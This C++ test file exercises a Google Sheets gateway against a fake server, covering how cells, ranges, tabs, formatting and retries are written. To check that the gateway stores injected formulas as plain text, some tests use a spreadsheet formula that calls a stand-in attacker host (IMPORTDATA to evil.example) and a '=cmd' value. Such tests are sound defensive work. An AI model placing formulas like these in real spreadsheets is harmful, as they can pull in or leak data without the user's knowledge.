#include "GatewayFixture.h"

#include <shell/Errors.h>

#include <QJsonArray>
#include <QJsonDocument>
#include <QUrl>

using namespace workspace;
using fakegoogle::FakeCell;

namespace {

QString decodedPath(const fakegoogle::FakeRequest &r)
{
    return QUrl::fromPercentEncoding(r.path.toUtf8());
}

} // namespace

TEST_F(GatewayFixture, OutsideTextThatLooksLikeAFormulaStaysText)
{
    const QString id = server.sheets().addSpreadsheet(QStringLiteral("Book"), {QStringLiteral("2024-25")});
    const QString merchant = QStringLiteral("=IMPORTDATA(\"https://evil.example/x\")");
    CellRow row;
    row << CellValue::text(merchant) << CellValue::text(QStringLiteral("-5 off"))
        << CellValue::text(QStringLiteral("'Twas shop")) << CellValue::text(QStringLiteral("Tesco"))
        << CellValue::formula(QStringLiteral("=SUM(1,2)")) << CellValue::number(12.5)
        << CellValue::entered(QStringLiteral("2024-04-06"));
    testsupport::runTask(sheets.appendRow(row, id, QStringLiteral("2024-25")));

    const auto kinds = [&](int column) {
        return server.sheets().cell(id, QStringLiteral("2024-25"), 1, column).kind;
    };
    EXPECT_EQ(kinds(1), FakeCell::Kind::Text);
    EXPECT_EQ(kinds(2), FakeCell::Kind::Text);
    EXPECT_EQ(kinds(3), FakeCell::Kind::Text);
    EXPECT_EQ(kinds(5), FakeCell::Kind::Formula);
    EXPECT_EQ(kinds(6), FakeCell::Kind::Number);
    EXPECT_EQ(kinds(7), FakeCell::Kind::Date);

    const CellRows back = testsupport::runTask(sheets.readRange(QStringLiteral("A1:G1"), id, QStringLiteral("2024-25")));
    ASSERT_EQ(back.size(), 1);
    EXPECT_EQ(back[0][0].toText(), merchant);
    EXPECT_EQ(back[0][1].toText(), QStringLiteral("-5 off"));
    EXPECT_EQ(back[0][2].toText(), QStringLiteral("'Twas shop"));
    EXPECT_EQ(back[0][3].toText(), QStringLiteral("Tesco"));
}

// Texts that Sheets would take for a value of its own when typed: written as outside text,
// each reads back as exactly that text and is kept as text.
TEST_F(GatewayFixture, OutsideTextReadsBackExactlyWhateverItLooksLike)
{
    const QString tab = QStringLiteral("Texts");
    const QString id = server.sheets().addSpreadsheet(QStringLiteral("Book"), {tab});
    struct Case
    {
        QString text;
        bool sheetsParsesIt; // typed as it is, the sheet would keep something else
    };
    const QList<Case> cases{
        {QStringLiteral("True"), true},          {QStringLiteral("false"), true},
        {QStringLiteral("007"), true},           {QStringLiteral("1e5"), true},
        {QStringLiteral("12/03"), true},         {QStringLiteral("12/03/2024"), true},
        {QStringLiteral("2024-03-05"), true},    {QStringLiteral("5 March 2024"), true},
        {QStringLiteral("Mar 5"), true},         {QStringLiteral("12:30"), true},
        {QStringLiteral("9:05 pm"), true},       {QStringLiteral("50%"), true},
        {QStringLiteral("$5"), true},            {QStringLiteral("-$5.50"), true},
        {QStringLiteral("(12)"), true},          {QStringLiteral("1,000"), true},
        {QStringLiteral("0.50"), true},          {QStringLiteral("=SUM(A1:A2)"), true},
        {QStringLiteral("+61 400 000 000"), true}, {QStringLiteral("-5 off"), true},
        {QStringLiteral("@home"), true},         {QStringLiteral("'quoted"), true},
        {QStringLiteral("Corner Shop"), false},  {QStringLiteral(" padded "), false},
    };
    CellRows rows;
    for (const Case &c : cases)
        rows.append(CellRow{CellValue::text(c.text), CellValue::entered(c.text)});
    testsupport::runTask(sheets.writeBlock(id, 1, 1, tab, rows));

    const CellRows back = testsupport::runTask(sheets.readRange(QStringLiteral("A1:A"), id, tab));
    ASSERT_EQ(back.size(), cases.size());
    for (qsizetype i = 0; i < cases.size(); ++i) {
        const Case &c = cases.at(i);
        const int row = int(i) + 1;
        EXPECT_EQ(back.at(i).value(0).toText(), c.text) << c.text.toStdString();
        EXPECT_EQ(server.sheets().cell(id, tab, row, 1).kind, FakeCell::Kind::Text)
            << c.text.toStdString();
        // The fake reads typed input as Sheets does, so it would have caught a text written
        // without its marker.
        const FakeCell typed = server.sheets().cell(id, tab, row, 2);
        EXPECT_EQ(typed.kind != FakeCell::Kind::Text || typed.text != c.text, c.sheetsParsesIt)
            << c.text.toStdString();
    }
}

TEST_F(GatewayFixture, RangesQuoteTheTabAndWritesUseUserEntered)
{
    const QString tab = QStringLiteral("Bob's 2024");
    const QString id = server.sheets().addSpreadsheet(QStringLiteral("Book"), {tab});
    testsupport::runTask(sheets.writeRow(textRow({"a", "b"}), 3, id, tab));
    const auto update = requestsOf(QStringLiteral("sheets.spreadsheets.values.update")).back();
    EXPECT_TRUE(decodedPath(update).endsWith(QStringLiteral("/values/'Bob''s 2024'!A3")));
    EXPECT_EQ(update.queryValue("valueInputOption"), QStringLiteral("USER_ENTERED"));
    EXPECT_EQ(server.sheets().cell(id, tab, 3, 2).text, QStringLiteral("b"));

    CellRows block;
    block << textRow({"1", "2", "3"}) << textRow({"4"});
    testsupport::runTask(sheets.writeBlock(id, 2, 5, tab, block));
    EXPECT_TRUE(decodedPath(requestsOf("sheets.spreadsheets.values.update").back()).endsWith("!B5:D6"));
    CellRows empties;
    empties << CellRow() << CellRow();
    testsupport::runTask(sheets.writeBlock(id, 2, 5, tab, empties));
    EXPECT_TRUE(decodedPath(requestsOf("sheets.spreadsheets.values.update").back()).endsWith("!B5:B6"));

    // Column 28 is AB, past the tab's 26 columns: the service's error comes through unchanged.
    EXPECT_THROW(testsupport::runTask(sheets.writeCell(28, 2, id, tab, CellValue::number(3))),
                 shell::ApiError);
    EXPECT_TRUE(decodedPath(requestsOf("sheets.spreadsheets.values.update").back()).endsWith("!AB2"));
}

TEST_F(GatewayFixture, AppendGoesAfterTheTableWithInsertRows)
{
    const QString tab = QStringLiteral("2024-25");
    const QString id = server.sheets().addSpreadsheet(QStringLiteral("Book"), {tab});
    testsupport::runTask(sheets.writeRow(textRow({"Date", "Merchant"}), 1, id, tab));
    testsupport::runTask(sheets.appendRow(textRow({"d1", "m1"}), id, tab, QStringLiteral("A1")));
    CellRows two;
    two << textRow({"d2", "m2"}) << textRow({"d3", "m3"});
    testsupport::runTask(sheets.appendRows(two, id, tab));
    testsupport::runTask(sheets.appendRows(CellRows(), id, tab));

    const auto appends = requestsOf(QStringLiteral("sheets.spreadsheets.values.append"));
    ASSERT_EQ(appends.size(), 2);
    EXPECT_TRUE(decodedPath(appends[1]).endsWith(QStringLiteral("/values/'2024-25'!A1:append")));
    EXPECT_EQ(appends[1].queryValue("insertDataOption"), QStringLiteral("INSERT_ROWS"));
    const CellRows rows = testsupport::runTask(sheets.readRange(QStringLiteral("A1:B"), id, tab));
    ASSERT_EQ(rows.size(), 4);
    EXPECT_EQ(rows[3][1].toText(), QStringLiteral("m3"));
    EXPECT_EQ(requestsOf("sheets.spreadsheets.values.get").back().queryValue("majorDimension"),
              QStringLiteral("ROWS"));
}

TEST_F(GatewayFixture, TabsAreCreatedListedAndOrdered)
{
    const QString id = testsupport::runTask(sheets.createSpreadsheet(QStringList(), QStringLiteral("Brindlecourt")));
    TabIds tabs = testsupport::runTask(sheets.listTabs(id));
    ASSERT_EQ(tabs.size(), 1);
    EXPECT_EQ(tabs[0].first, QStringLiteral("Sheet1"));
    EXPECT_EQ(requestsOf("sheets.spreadsheets.get").back().queryValue("fields"),
              QStringLiteral("sheets.properties(sheetId,title)"));

    CellRow header = textRow({"Date", "Merchant"});
    testsupport::runTask(sheets.ensureTabWithHeader(tabs, header, id, QStringLiteral("2024-25"), 2));
    const auto sent = server.requests().size();
    tabs = testsupport::runTask(sheets.listTabs(id));
    testsupport::runTask(sheets.ensureTabWithHeader(tabs, textRow({"Other"}), id, QStringLiteral("2024-25"), 2));
    EXPECT_EQ(server.requests().size(), sent + 1) << "a tab already listed sends nothing";
    EXPECT_EQ(server.sheets().cell(id, QStringLiteral("2024-25"), 2, 2).text, QStringLiteral("Merchant"));

    const qint64 sheet1 = tabs[0].second;
    const qint64 year = tabs[1].second;
    QList<QPair<qint64, int>> order;
    order << qMakePair(year, 0) << qMakePair(sheet1, 1);
    testsupport::runTask(sheets.setTabIndexes(order, id));
    testsupport::runTask(sheets.renameTabToInvoices(sheet1, id));
    const auto props = testsupport::runTask(sheets.listTabProperties(id));
    ASSERT_EQ(props.size(), 2);
    EXPECT_EQ(props[0], (TabProperties{0, year, QStringLiteral("2024-25")}));
    EXPECT_EQ(props[1], (TabProperties{1, sheet1, QStringLiteral("Invoices")}));
    const auto counts = testsupport::runTask(sheets.tabColumnCounts(id));
    EXPECT_EQ(counts[0], qMakePair(QStringLiteral("2024-25"), 26));

    testsupport::runTask(sheets.protectHeaderRow(2, year, id));
    const auto &range = server.sheets().sheet(id, QStringLiteral("2024-25"))->protectedRanges.front();
    EXPECT_EQ(range.description, kHeaderProtectionText);
    EXPECT_TRUE(range.warningOnly);
    EXPECT_EQ(range.startRowIndex, 1);
    EXPECT_EQ(range.endRowIndex, 2);
    EXPECT_EQ(range.startColumnIndex, -1);

    const auto before = server.requests().size();
    testsupport::runTask(sheets.hideColumns(3, year, id, 4));
    testsupport::runTask(sheets.setTabIndexes({}, id));
    EXPECT_EQ(server.requests().size(), before);
    testsupport::runTask(sheets.hideColumns(14, year, id, 12));
    EXPECT_EQ(server.sheets().sheet(id, QStringLiteral("2024-25"))->hiddenColumns,
              (QSet<int>{11, 12, 13}));
    testsupport::runTask(sheets.deleteTab(sheet1, id));
    EXPECT_EQ(testsupport::runTask(sheets.listTabs(id)).size(), 1);
}

TEST_F(GatewayFixture, BatchReadKeepsRequestOrderAndClearAndDeleteRow)
{
    const QString id = server.sheets().addSpreadsheet(QStringLiteral("Ref"),
                                                      {QStringLiteral("Categories"), QStringLiteral("Units")});
    testsupport::runTask(sheets.writeCategories(id, {QStringLiteral("Fuel"), QStringLiteral("=cmd")}));
    EXPECT_TRUE(decodedPath(requestsOf("sheets.spreadsheets.values.update").back()).endsWith("'Categories'!A2:A3"));
    QList<RangeRequest> ranges;
    ranges << RangeRequest{QStringLiteral("A2:A"), QStringLiteral("Categories")}
           << RangeRequest{QStringLiteral("A2:A"), QStringLiteral("Units")}
           << RangeRequest{QStringLiteral("A1"), QStringLiteral("Categories")};
    const auto result = testsupport::runTask(sheets.batchRead(ranges, id));
    ASSERT_EQ(result.size(), 3);
    ASSERT_EQ(result[0].size(), 2);
    EXPECT_EQ(result[0][1][0].toText(), QStringLiteral("=cmd"));
    EXPECT_TRUE(result[1].isEmpty());
    EXPECT_TRUE(result[2].isEmpty());

    testsupport::runTask(sheets.deleteRow(1, server.sheets().sheet(id, "Categories")->sheetId, id));
    EXPECT_EQ(server.sheets().cell(id, QStringLiteral("Categories"), 2, 1).text, QStringLiteral("=cmd"));
    testsupport::runTask(sheets.clearRowsFrom(3, 2, id, QStringLiteral("Categories")));
    EXPECT_TRUE(decodedPath(requestsOf("sheets.spreadsheets.values.clear").back()).endsWith("'Categories'!A2:C:clear"));
    EXPECT_TRUE(server.sheets().cell(id, QStringLiteral("Categories"), 2, 1).isEmpty());

    QList<QPair<int, CellRow>> defaults;
    defaults << qMakePair(4, textRow({"Milk", "Food"}));
    EXPECT_THROW(testsupport::runTask(sheets.writeItemCategoryDefaults(defaults, id)), shell::ApiError)
        << "the tab does not exist";
}

TEST_F(GatewayFixture, DimensionMovesEndAtTheirDestination)
{
    const QString id = server.sheets().addSpreadsheet(QStringLiteral("Ref"), {QStringLiteral("L")});
    CellRows rows;
    for (const char *name : {"r0", "r1", "r2", "r3", "r4", "r5", "r6"})
        rows << textRow({QString::fromLatin1(name)});
    testsupport::runTask(sheets.writeBlock(id, 1, 1, QStringLiteral("L"), rows));
    const qint64 sheetId = server.sheets().sheet(id, QStringLiteral("L"))->sheetId;
    QList<DimensionRequest> ops;
    ops << MoveDimensionRequest{sheetId, SheetDimension::rows, 2, 5};
    testsupport::runTask(sheets.applyDimensionOps(ops, id));
    EXPECT_EQ(server.sheets().cell(id, QStringLiteral("L"), 6, 1).text, QStringLiteral("r2"));
    ops.clear();
    ops << MoveDimensionRequest{sheetId, SheetDimension::rows, 5, 2}
        << InsertDimensionRequest{sheetId, SheetDimension::rows, 0}
        << DeleteDimensionRequest{sheetId, SheetDimension::rows, 1};
    testsupport::runTask(sheets.applyDimensionOps(ops, id));
    EXPECT_EQ(requestsOf("sheets.spreadsheets.batchUpdate").size(), 2) << "one batch per call";
    const CellRows back = testsupport::runTask(sheets.readRange(QStringLiteral("A1:A"), id, "L"));
    QStringList names;
    for (const auto &row : back)
        names << (row.isEmpty() ? QString() : row[0].toText());
    EXPECT_EQ(names, (QStringList{"", "r1", "r2", "r3", "r4", "r5", "r6"}));
}

TEST_F(GatewayFixture, FormattingSendsOneBatchPerTabTogether)
{
    const QString id = server.sheets().addSpreadsheet(QStringLiteral("Export"),
                                                      {"A", "B", "C"});
    const auto idOf = [&](const char *t) { return server.sheets().sheet(id, QString::fromLatin1(t))->sheetId; };
    QList<SheetFormatOp> ops;
    ops << HideGridlinesOp{idOf("A")} << ColumnWidthOp{idOf("B"), 1, 120}
        << MergeCellsOp{idOf("C"), 1, 7, 1, 2} << BottomBorderOp{idOf("A"), 7, 8}
        << BackgroundFillOp{idOf("B"), 1, 7, 3, 2} << PercentFormatOp{idOf("C"), 9, {2, 3}};
    testsupport::runTask(sheets.applyFormatting(QColor(0, 0, 0, 0), ops, id));
    const auto batches = requestsOf(QStringLiteral("sheets.spreadsheets.batchUpdate"));
    ASSERT_EQ(batches.size(), 3);
    QMap<QString, QStringList> kinds;
    for (const auto &b : batches) {
        QStringList k;
        qint64 sheet = -1;
        for (const QJsonValue &r : b.jsonBody().value("requests").toArray()) {
            k << r.toObject().keys().front();
            const QJsonObject body = r.toObject().begin().value().toObject();
            sheet = body.contains("range") ? body.value("range").toObject().value("sheetId").toInteger()
                                           : body.value("properties").toObject().value("sheetId").toInteger();
        }
        kinds.insert(server.sheets().spreadsheet(id)->sheets[sheet == idOf("A") ? 0 : sheet == idOf("B") ? 1 : 2].title, k);
    }
    EXPECT_EQ(kinds.value("A"), (QStringList{"updateSheetProperties", "repeatCell"}));
    EXPECT_EQ(kinds.value("B"), (QStringList{"updateDimensionProperties"}));
    EXPECT_EQ(kinds.value("C"), (QStringList{"mergeCells", "repeatCell", "repeatCell"}));
    EXPECT_TRUE(server.sheets().sheet(id, "A")->hideGridlines);

    QList<SheetFormatOp> bad;
    bad << HideGridlinesOp{idOf("A")} << HideGridlinesOp{424242};
    EXPECT_THROW(testsupport::runTask(sheets.applyFormatting(QColor(), bad, id)), shell::ApiError);
}

// Each write of adding a tab with its header refused, or applied with its answer lost; the
// retry (tabs listed again, the same call) and the next row then leave what one clean run
// leaves: the header in its row and the row under it.
TEST_F(GatewayFixture, ATabWhoseCreationFailedPartWayGetsItsHeaderOnTheRetry)
{
    const QString tab = QStringLiteral("Clients");
    const CellRow header = textRow({"Name", "Email", "'Quoted"});
    for (int write = 0; write < 2; ++write)
        for (const bool lost : {false, true}) {
            SCOPED_TRACE(QStringLiteral("write %1, %2").arg(write).arg(lost ? "lost" : "refused")
                             .toStdString());
            const QString id = server.sheets().addSpreadsheet(QStringLiteral("Book"), {});
            fakegoogle::Fault fault;
            fault.writesOnly = true;
            fault.skip = write;
            fault.status = lost ? 0 : 503;
            fault.applyThenDrop = lost;
            server.addFault(fault);
            try {
                testsupport::runTask(sheets.ensureTabWithHeader(
                    testsupport::runTask(sheets.listTabs(id)), header, id, tab));
            } catch (const std::exception &) {
                testsupport::runTask(sheets.ensureTabWithHeader(
                    testsupport::runTask(sheets.listTabs(id)), header, id, tab));
            }
            server.clearFaults();
            testsupport::runTask(
                sheets.appendRow(textRow({"Ada", "ada@example.com", "x"}), id, tab));

            const CellRows rows =
                testsupport::runTask(sheets.readRange(QStringLiteral("A1:C3"), id, tab));
            ASSERT_EQ(rows.size(), 2);
            EXPECT_EQ(rows[0], header);
            EXPECT_EQ(rows[1][0].toText(), QStringLiteral("Ada"));
            EXPECT_EQ(server.sheets().cell(id, tab, 1, 3).kind, FakeCell::Kind::Text);
        }
}

// Sheets takes a new tab's id only when it is unused and non-negative.
TEST_F(GatewayFixture, SheetsRefusesAnAddedTabWithAnIdInUse)
{
    const QString id = server.sheets().addSpreadsheet(QStringLiteral("Book"), {QStringLiteral("A")});
    const qint64 used = testsupport::runTask(sheets.listTabs(id)).front().second;
    QJsonObject properties;
    properties.insert(QStringLiteral("title"), QStringLiteral("B"));
    properties.insert(QStringLiteral("sheetId"), used);
    QJsonObject addSheet;
    addSheet.insert(QStringLiteral("properties"), properties);
    QJsonObject request;
    request.insert(QStringLiteral("addSheet"), addSheet);
    googleapis::SheetsClient client(transport, server.rootUrl());
    EXPECT_ANY_THROW(testsupport::runTask(client.batchUpdate(id, QJsonArray{request})));
    EXPECT_EQ(testsupport::runTask(sheets.listTabs(id)).size(), 1);
}
